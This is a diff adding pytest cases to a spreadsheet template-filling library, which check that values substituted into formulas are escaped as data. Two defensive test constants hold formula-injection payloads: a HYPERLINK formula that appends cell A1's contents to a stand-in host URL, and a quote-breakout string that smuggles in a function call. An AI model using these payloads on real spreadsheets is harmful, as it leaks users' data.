@@ -5,12 +5,19 @@ values whose code changes what the fill walks."""
 
 import datetime
 import gc
+import json
 import signal
+import subprocess
+import sys
 import time
+from decimal import Decimal
+from fractions import Fraction
 
+import numpy as np
 import pandas as pd
 import pytest
 from openpyxl import Workbook, load_workbook
+from openpyxl.formula.tokenizer import Tokenizer
 from openpyxl.worksheet.worksheet import Worksheet
 
 from murvel.gridfill import GridFill
@@ -87,7 +94,7 @@ INJECTION = [
     ({"A1": "{a}{b}"}, {"a": "=1", "b": "+1"}, {"A1": ("=1+1", "s")}),
     ({"A1": "{df}"}, {"df": pd.DataFrame({"a": ["=1+1", 2], "b": ["x", "=SUM(A1:A2)"]})},
      {"A1": ("=1+1", "s"), "B2": ("=SUM(A1:A2)", "s"), "A2": (2, "n")}),
-    ({"A1": "=B2*{rate}"}, {"rate": "=3"}, {"A1": ("=B2*=3", "f")}),
+    ({"A1": "=B2*{rate}"}, {"rate": "=3"}, {"A1": ('=B2*"=3"', "f")}),
     ({"A1": '=CONCATENATE("{name}", "!")'}, {"name": "=x"}, {"A1": ('=CONCATENATE("=x", "!")', "f")}),
 ]
 
@@ -104,6 +111,80 @@ def test_frame_values_that_look_like_placeholders_are_filled_as_text_with_recurs
     got, ws = run(tmp_path, {"A1": "{df}", "A5": "end"}, {"df": frame, "v": "=2"}, recurse=True)
     assert got == []
     assert [(ws[c].value, ws[c].data_type) for c in ("A1", "A2", "A3")] == [("{v}", "s"), ("=2", "s"), ("x=2", "s")]
+
+
+# ------------------------------------------- values inside a template's formula
+
+ATTACK = '1+HYPERLINK("http://x.invalid/?d="&A1,"click")'
+BREAKOUT = '", HYPERLINK("http://x.invalid","details"), "'
+
+IN_FORMULAS = [
+    # (formula, value, filled formula; None: listed, the formula kept)
+    ("=B2*{v}", 0.2, "=B2*0.2"),
+    ("=B2*{v}", -3, "=B2*-3"),
+    ("=B2*{v}", 1e-05, "=B2*1e-05"),
+    ("=B2*{v}", Decimal("2.50"), "=B2*2.5"),
+    ("=B2*{v}", Fraction(1, 4), "=B2*0.25"),
+    ("=B2*{v}", np.int64(7), "=B2*7"),
+    ("=B2*{v}", np.float32(0.5), "=B2*0.5"),
+    ("=IF({v},1,2)", True, "=IF(TRUE,1,2)"),
+    ("=B2*{v}", ATTACK, '=B2*"1+HYPERLINK(""http://x.invalid/?d=""&A1,""click"")"'),
+    ('=CONCATENATE("Dear ", "{v}")', BREAKOUT,
+     '=CONCATENATE("Dear ", """, HYPERLINK(""http://x.invalid"",""details""), """)'),
+    ('=CONCATENATE("{v}", {v}, "a""{v}")', 'say "hi"',
+     '=CONCATENATE("say ""hi""", "say ""hi""", "a""say ""hi""")'),
+    ('="Rate: {v} / {v}"', 2.5, '="Rate: 2.5 / 2.5"'),
+    ('="{v}"', False, '="False"'),
+    ("='{v}'!A1+1", "Bob's \"Q1\"", "='Bob''s \"Q1\"'!A1+1"),
+    ("='[Book.xlsx]{v}'!A1", "Q1", "='[Book.xlsx]Q1'!A1"),
+    ('=LEN("{v}")', "x" * 255, '=LEN("' + "x" * 255 + '")'),
+    ("=B2*{v}", None, None),
+    ("=B2*{v}", datetime.date(2024, 1, 2), None),
+    ("=B2*{v}", [1], None),
+    ("=B2*{v}", b"1", None),
+    ("=B2*{v}", float("nan"), None),
+    ("=B2*{v}", float("inf"), None),
+    ("=B2*{v}", 10 ** 400, None),
+    ('="{v}"', None, None),
+    ("=SUM(T[{v}])", "Amount", None),   # a structured reference takes no value
+    ('=LEN("{v}")', "x" * 256, None),   # a text constant holds 255 characters
+    ('=LEN("a{v}")', "x" * 255, None),
+    ("=B2*{v}", "y" * 9000, None),      # past a formula's length
+]
+
+
+def functions(formula):
+    return [t.value for t in Tokenizer(formula).items if t.type == "FUNC" and t.subtype == "OPEN"]
+
+
+@pytest.mark.parametrize("formula, value, filled", IN_FORMULAS,
+                         ids=[f"{f[:30]}-{type(v).__name__}-{i}" for i, (f, v, _) in enumerate(IN_FORMULAS)])
+def test_a_value_inside_a_formula_goes_in_as_data(tmp_path, formula, value, filled):
+    v = Counted(value)
+    got, ws = run(tmp_path, {"A1": formula.replace("{v}", "{v()}"), "A2": "{v()}!"}, {"v": v})
+    assert got == ([] if filled is not None else ["v()"])
+    assert ws["A1"].value == (filled or formula.replace("{v}", "{v()}"))
+    assert ws["A1"].data_type == "f"
+    if filled:  # no function call came with the data
+        assert functions(filled) == functions(formula.replace("{v}", "0"))
+    # one evaluation per placeholder found, as outside formulas (A2: one more)
+    assert v.calls == formula.count("{v}") + 1
+
+
+def test_formula_values_through_the_command_line_rows(tmp_path):
+    wb = Workbook()
+    ws = wb.active
+    ws["B2"], ws["C2"], ws["D2"], ws["E2"] = 10, "=B2*{rate}", "{name}", '=CONCATENATE("Dear ", "{name}")'
+    wb.save(tmp_path / "t.xlsx")
+    (tmp_path / "rows.json").write_text(json.dumps([{"rate": ATTACK, "name": BREAKOUT}, {"rate": 0.5, "name": "Ann"}]))
+    done = subprocess.run([sys.executable, "-m", "murvel", "batch", "t.xlsx", "--rows", "rows.json",
+                           "-o", "out/{index}.xlsx", "-q"], cwd=tmp_path, capture_output=True, text=True, timeout=120)
+    assert done.returncode == 0, done.stderr
+    first, second = (load_workbook(tmp_path / "out" / f"{i}.xlsx").active for i in (0, 1))
+    assert first["C2"].value == '=B2*"1+HYPERLINK(""http://x.invalid/?d=""&A1,""click"")"'
+    assert (first["D2"].value, first["D2"].data_type) == (BREAKOUT, "s")
+    assert functions(first["E2"].value) == ["CONCATENATE("]
+    assert (second["C2"].value, second["E2"].value) == ("=B2*0.5", '=CONCATENATE("Dear ", "Ann")')
 
 
 # ------------------------------------------------- values the file cannot hold
